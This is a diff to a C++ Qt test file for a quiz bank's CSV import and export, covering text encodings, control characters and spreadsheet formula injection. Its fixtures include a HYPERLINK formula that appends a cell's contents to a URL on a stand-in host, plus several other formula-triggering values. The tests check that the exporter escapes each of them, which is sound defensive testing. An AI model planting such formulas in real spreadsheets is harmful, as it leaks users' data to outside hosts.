@@ -7,6 +7,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <algorithm>
 #include <optional>
 
 using CategoryTable::List;
@@ -34,6 +35,10 @@ void makeAwkwardBank(const QString &root)
     setQuestion(root, 6, 1, {"Ile to jest 1/2 + 0,25?", "0,75", "007", "1e3", "2024-01-05", "0,75", "1/2 i 1/4, razem 0,75"});
     setQuestion(root, 12, 2, {"Kto powiedział: „Veni, vidi, vici”?", "Juliusz Cezar", "Neron", "Kaligula", "Oktawian August",
                               "Juliusz Cezar", "Cezar – ten od Rubikonu."});
+    // Texts a spreadsheet would run as formulas, and texts that really begin with an apostrophe.
+    setQuestion(root, 5, 0, {"=HYPERLINK(\"http://example.invalid/?\"&A1;\"Kliknij\")", "=1+1", "+48 600 100 200", "-5",
+                             "@wszyscy", "-5", "'=2+2"});
+    setQuestion(root, 9, 1, {"'Tak' czy 'nie'?", "'Tak'", "''nie''", "'-'", "=", "'Tak'", "'+"});
 }
 
 QString describe(const QList<CsvTransfer::Problem> &problems)
@@ -59,23 +64,30 @@ private slots:
         QTest::addColumn<QStringList>("records");  // "line: field|field|..."
         QTest::addColumn<QString>("encoding");
         QTest::addColumn<int>("errorLine");
+        QTest::addColumn<int>("undecodableLine");
         QTest::newRow("semicolons, UTF-8 with a BOM")
-            << QByteArray("\xef\xbb\xbf" "a;ż;c\r\nd;e;f\r\n") << QStringList{"1: a|ż|c", "2: d|e|f"} << "UTF-8" << 0;
+            << QByteArray("\xef\xbb\xbf" "a;ż;c\r\nd;e;f\r\n") << QStringList{"1: a|ż|c", "2: d|e|f"} << "UTF-8" << 0 << 0;
         QTest::newRow("commas, UTF-8 without a BOM, LF")
-            << QByteArray("a,ż,c\nd,e,f") << QStringList{"1: a|ż|c", "2: d|e|f"} << "UTF-8" << 0;
+            << QByteArray("a,ż,c\nd,e,f") << QStringList{"1: a|ż|c", "2: d|e|f"} << "UTF-8" << 0 << 0;
         QTest::newRow("windows-1250")
-            << QByteArray("\xbf\xf3\xb3w;\x9c" "lad\r\n") << QStringList{"1: żółw|ślad"} << "windows-1250" << 0;
+            << QByteArray("\xbf\xf3\xb3w;\x9c" "lad\r\n") << QStringList{"1: żółw|ślad"} << "windows-1250" << 0 << 0;
         QTest::newRow("quotes, separators and line breaks inside quotes")
             << QByteArray("\"a \"\"b\"\"; c\",\"x\r\ny\"\r\nz,\"1,2\"\r\n")
-            << QStringList{"1: a \"b\"; c|x\r\ny", "3: z|1,2"} << "UTF-8" << 0;
+            << QStringList{"1: a \"b\"; c|x\r\ny", "3: z|1,2"} << "UTF-8" << 0 << 0;
         QTest::newRow("more separators of the other kind inside quotes")
-            << QByteArray("\"a,b,c,d\";e;f\r\n") << QStringList{"1: a,b,c,d|e|f"} << "UTF-8" << 0;
+            << QByteArray("\"a,b,c,d\";e;f\r\n") << QStringList{"1: a,b,c,d|e|f"} << "UTF-8" << 0 << 0;
         QTest::newRow("blank lines and empty rows left out")
-            << QByteArray("a;b\r\n\r\n;;\r\nc;d\r\n") << QStringList{"1: a|b", "4: c|d"} << "UTF-8" << 0;
+            << QByteArray("a;b\r\n\r\n;;\r\nc;d\r\n") << QStringList{"1: a|b", "4: c|d"} << "UTF-8" << 0 << 0;
         QTest::newRow("empty fields kept")
-            << QByteArray(";b;;\r\n") << QStringList{"1: |b||"} << "UTF-8" << 0;
+            << QByteArray(";b;;\r\n") << QStringList{"1: |b||"} << "UTF-8" << 0 << 0;
         QTest::newRow("a quote never closed")
-            << QByteArray("a;b\r\nc;\"d\r\ne;f\r\n") << QStringList{"1: a|b"} << "UTF-8" << 2;
+            << QByteArray("a;b\r\nc;\"d\r\ne;f\r\n") << QStringList{"1: a|b"} << "UTF-8" << 2 << 0;
+        QTest::newRow("UTF-8 but for one line")
+            << QByteArray("\xc5\xbc\xc3\xb3\xc5\x82w;a\r\n\"b\r\nc\";d\r\n\xbf\xf3\xb3w;e\r\n") << QStringList() << "UTF-8" << 0 << 4;
+        QTest::newRow("a byte-order mark, then windows-1250")
+            << QByteArray("\xef\xbb\xbf" "a;b\r\n\xbf\xf3\xb3w;e\r\n") << QStringList() << "UTF-8" << 0 << 2;
+        QTest::newRow("windows-1250 capitals that happen to be UTF-8 of no Polish letter")
+            << QByteArray("\xaf\xd3\xa3W;\xd3\xaf\r\n") << QStringList{"1: ŻÓŁW|ÓŻ"} << "windows-1250" << 0 << 0;
     }
 
     void parse()
@@ -84,6 +96,7 @@ private slots:
         QFETCH(QStringList, records);
         QFETCH(QString, encoding);
         QFETCH(int, errorLine);
+        QFETCH(int, undecodableLine);
         const Csv::Table table = Csv::parse(bytes);
         QStringList got;
         for (const Csv::Record &r : table.records)
@@ -91,6 +104,7 @@ private slots:
         QCOMPARE(got, records);
         QCOMPARE(table.encoding, encoding);
         QCOMPARE(table.errorLine, errorLine);
+        QCOMPARE(table.undecodableLine, undecodableLine);
     }
 
     void importProblems_data()
@@ -111,6 +125,13 @@ private slots:
         QTest::newRow("a missing column") << QByteArray("Sport;Ile?;1;2;3;4;1\r\n")
                                           << "2: brak kolumny „telefon” (wiersz ma 7 z 8 kolumn; czy pola rozdziela „;” albo „,”?)";
         QTest::newRow("an empty field") << QByteArray("Sport;Ile?;1;;3;4;1;t\r\n") << "2: odpowiedź B: pole jest puste";
+        QTest::newRow("a NUL") << QByteArrayLiteral("Sport;Ile\0?;1;2;3;4;1;t\r\n") << "2: pytanie: znak sterujący NUL (na 4. miejscu)";
+        QTest::newRow("an escape") << QByteArray("Sport;Ile?;1;2;3;4;1;t\x1b[0m\r\n") << "2: telefon: znak sterujący U+001B (na 2. miejscu)";
+        QTest::newRow("a leading tab") << QByteArray("Sport;Ile?;\t=1+1;2;3;4;2;t\r\n") << "2: odpowiedź A: znak sterujący tabulator (na 1. miejscu)";
+        QTest::newRow("a tab behind an apostrophe") << QByteArray("Sport;'\tIle?;1;2;3;4;1;t\r\n") << "2: pytanie: znak sterujący tabulator (na 1. miejscu)";
+        QTest::newRow("UTF-8 but for one line")
+            << QByteArray("Sport;Który żółw?;1;2;3;4;1;t\r\nSport;Kt\xf3ry \xbf\xf3\xb3w?;1;2;3;4;1;t\r\n")
+            << "3: plik jest w UTF-8, a ten wiersz nie (wklejony z pliku w innym kodowaniu?); zapisz cały plik jako UTF-8";
         QTest::newRow("a column too many") << QByteArray("Sport;Ile?;1;2;3;4;1;t;uwaga\r\n") << "2: kolumna 9 jest nadmiarowa: „uwaga”";
         QTest::newRow("a question already in the bank")
             << QByteArray("Zoologia;pytanie 0.2:  KTÓRY żółw?;1;2;3;4;1;t\r\n")
@@ -166,8 +187,12 @@ private slots:
         QCOMPARE(exported.questions, 45);
         const QByteArray bytes = AuthorBank::read(dir.filePath(QStringLiteral("bank.csv")));
         QVERIFY(bytes.startsWith("\xef\xbb\xbf" + header + "Zoologia;\"Co znaczy \"\"carpe diem\"\"; a co \"\"memento mori\"\"?\";"
-                                 "Chwytaj dzień;Pamiętaj, że umrzesz;\" z odstępem \";=1+1;Pamiętaj, że umrzesz;"
+                                 "Chwytaj dzień;Pamiętaj, że umrzesz;\" z odstępem \";'=1+1;Pamiętaj, że umrzesz;"
                                  "\"\"\"Chwytaj\"\"; tak, \"\"dzień\"\"\"\r\n"));
+        // No cell a formula: an apostrophe in front of each that would be, and of each that has one.
+        QVERIFY(bytes.contains("\r\nBiologia;\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1;\"\"Kliknij\"\")\";'=1+1;"
+                               "'+48 600 100 200;'-5;'@wszyscy;'-5;''=2+2\r\n"));
+        QVERIFY(bytes.contains("\r\nSztuka;''Tak' czy 'nie'?;''Tak';'''nie'';''-';'=;''Tak';''+\r\n"));
 
         // Every category emptied first: the import must bring back each question.
         for (int c = 0; c < CategoryTable::count; ++c) {
@@ -252,6 +277,22 @@ private slots:
             if (!opened)
                 QSKIP(qPrintable(QStringLiteral("soffice cannot run here: ") + openOutput));
             QFAIL(qPrintable(openOutput));
+        }
+        // Opened as a double click opens it, each column as the spreadsheet guesses: no cell may
+        // run as a formula ("=1+1" shown as 2, a link that sends a cell's text away).
+        {
+            const auto [guessed, output] = convert({"--infilter=CSV:59,34,76,1", "--convert-to",
+                                                    "csv:Text - txt - csv (StarCalc):59,34,76,1", "--outdir", "guessed", "bank.csv"});
+            QVERIFY2(guessed, qPrintable(output));
+            const Csv::Table table = Csv::parse(AuthorBank::read(work.filePath(QStringLiteral("guessed/bank.csv"))));
+            const auto row = std::find_if(table.records.cbegin(), table.records.cend(),
+                                          [](const Csv::Record &r) { return r.fields.value(0) == QStringLiteral("Biologia"); });
+            QVERIFY(row != table.records.cend());
+            QStringList cells;
+            for (const QString &cell : row->fields.mid(1))
+                cells << Csv::cellText(cell);
+            QCOMPARE(cells, (QStringList{"=HYPERLINK(\"http://example.invalid/?\"&A1;\"Kliknij\")", "=1+1", "+48 600 100 200",
+                                         "-5", "@wszyscy", "-5", "'=2+2"}));
         }
         const QList<std::pair<QString, QString>> saves{{"utf8-commas", "44,34,76,1"}, {"windows-1250", "59,34,33,1"}};
         for (const auto &[name, options] : saves) {
